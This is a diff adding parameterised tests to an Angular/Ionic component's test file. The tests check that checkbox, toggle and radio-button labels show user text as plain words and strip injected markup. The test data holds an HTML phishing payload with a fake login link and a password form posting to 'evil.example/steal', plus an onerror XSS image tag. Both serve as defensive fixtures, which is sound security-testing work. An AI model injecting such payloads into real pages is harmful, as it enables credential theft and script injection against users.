@@ -381,6 +381,32 @@ describe('InputComponent', () => {
     expect(label.querySelector('img')?.getAttribute('onerror')).toBeNull();
   });
 
+  describe("draws a name as its words and a key's text as its markup", () => {
+    const PHISHING =
+      '<a href="https://evil.example/login">Sesión caducada: entra aquí</a><form action="https://evil.example/steal"><input type=password></form>';
+    const labelled: Record<string, (host: HostComponent, label: string) => void> = {
+      checkbox: (h, label) => h.checkbox.set({ name: label }),
+      toggle: (h, label) => h.toggle.set({ label }),
+      radiobutton: (h, label) => h.choices.splice(0, 2, { id: 1, value: 1, name: label }),
+    };
+    it.each<[string, string, string, string | null]>([
+      ['checkbox', PHISHING, PHISHING, null],
+      ['toggle', PHISHING, PHISHING, null],
+      ['radiobutton', PHISHING, PHISHING, null],
+      ['checkbox', '<img src=x onerror=alert(1)>', '<img src=x onerror=alert(1)>', null],
+      ['checkbox', 'module.terms', 'Acepto las condiciones', 'condiciones'],
+      ['toggle', 'module.terms', 'Acepto las condiciones', 'condiciones'],
+      ['radiobutton', 'module.terms', 'Acepto las condiciones', 'condiciones'],
+      ['radiobutton', 'Peñas & Co', 'Peñas & Co', null],
+    ])('%s labelled %s', async (kind, label, words, bold) => {
+      await setUp(kind, (h) => labelled[kind](h, label));
+      const shown = query('.choice-name');
+      expect(shown.textContent?.trim()).toBe(words);
+      expect(shown.querySelector('a, form, input, img')).toBeNull();
+      expect(shown.querySelector('b')?.textContent ?? null).toBe(bold);
+    });
+  });
+
   it('a toggle switched on by its settings, then off, reports false and emits it', async () => {
     await setUp('toggle', (h) => h.toggle.set({ label: 'module.terms', checked: true }));
     expect(query<HTMLIonToggleElement>('ion-toggle').checked).toBe(true);
